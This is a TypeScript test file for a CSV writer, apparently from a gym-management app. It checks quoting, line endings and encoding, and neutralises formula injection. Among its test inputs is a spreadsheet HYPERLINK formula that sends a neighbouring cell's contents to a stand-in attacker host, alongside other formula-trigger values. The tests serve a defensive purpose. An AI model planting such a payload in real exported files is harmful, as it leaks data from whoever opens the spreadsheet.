import { describe, expect, it } from 'vitest';
import { gridRows } from '../../testing/grid_rows';
import { readCsv } from './csv_reader';
import { encodeUtf8, writeCsv } from './csv_writer';

describe('writeCsv', () => {
  it.each<[string, (string | number)[][], string]>([
    ['no rows', [], ''],
    ['rows joined by CR LF, none after the last', [['a', 'b'], ['1', '2']], 'a,b\r\n1,2'],
    ['numbers as decimal digits', [[28, 9876543210, -3, 1.5]], '28,9876543210,-3,1.5'],
    ['bare cells stay bare, blanks and all', [[' x ', '', "O'Brien", 'a;b']], " x ,,O'Brien,a;b"],
    ['a comma quotes the cell', [['Shah, Anil']], '"Shah, Anil"'],
    ['a quote is doubled inside quotes', [['say "hi"']], '"say ""hi"""'],
    ['a line feed quotes the cell', [['a\nb']], '"a\nb"'],
    ['a carriage return quotes the cell', [['a\rb']], '"a\rb"'],
    ['an empty row is an empty line', [['a'], [], ['b']], 'a\r\n\r\nb'],
  ])('%s', (_, table, text) => {
    expect(writeCsv(table)).toBe(text);
  });

  // A staff member can type any of these into a member, a plan or a gym; the accountant opens the file.
  it.each<[string, string | number, string]>([
    ['a formula', '=1+1', "'=1+1"],
    ['a link that sends a neighbouring cell away', '=HYPERLINK("http://evil.example/?d="&H2,"Renew now")', `"'=HYPERLINK(""http://evil.example/?d=""&H2,""Renew now"")"`],
    ['a function call after @', '@SUM(1+1)', "'@SUM(1+1)"],
    ['arithmetic after +', '+1+1', "'+1+1"],
    ['a formula after -', '-2+3', "'-2+3"],
    ['a call after -', '-SUM(A1)', "'-SUM(A1)"],
    ['a phone with dashes, which a spreadsheet subtracts', '+91-98765-43210', "'+91-98765-43210"],
    ['a leading tab', '\t=1', "'\t=1"],
    ['a leading carriage return', '\r=1', `"'\r=1"`],
  ])('writes %s as text', (_, cell, text) => {
    expect(writeCsv([[cell]])).toBe(text);
  });

  it.each<[string, string | number]>([
    ['a phone with its country code', '+91 98765 43210'],
    ['a phone without spaces', '+919876543210'],
    ['a negative number', -3],
    ['a negative number as text', '-1.5'],
    ['a lone sign', '-'],
    ['an equals sign inside', 'a=b'],
    ['an e-mail address', 'anil@example.com'],
    ['a leading blank before =', ' =1'],
    ['a date', '2026-01-31'],
  ])('leaves %s exactly as it is', (_, cell) => {
    expect(writeCsv([[cell]])).toBe(String(cell));
  });

  it('reads back as written', () => {
    const table = [['Name', 'Notes'], ['Shah, Anil', 'said "ok"\r\nthen left'], ['', '😀']];
    expect(gridRows(readCsv(encodeUtf8(writeCsv(table))))).toEqual([['Name', 'Notes'], ['Shah, Anil', 'said "ok"\nthen left'], ['', '😀']]);
  });

  it('encodes UTF-8 without a byte-order mark', () => {
    expect([...encodeUtf8('é,a')]).toEqual([0xc3, 0xa9, 0x2c, 0x61]);
  });
});
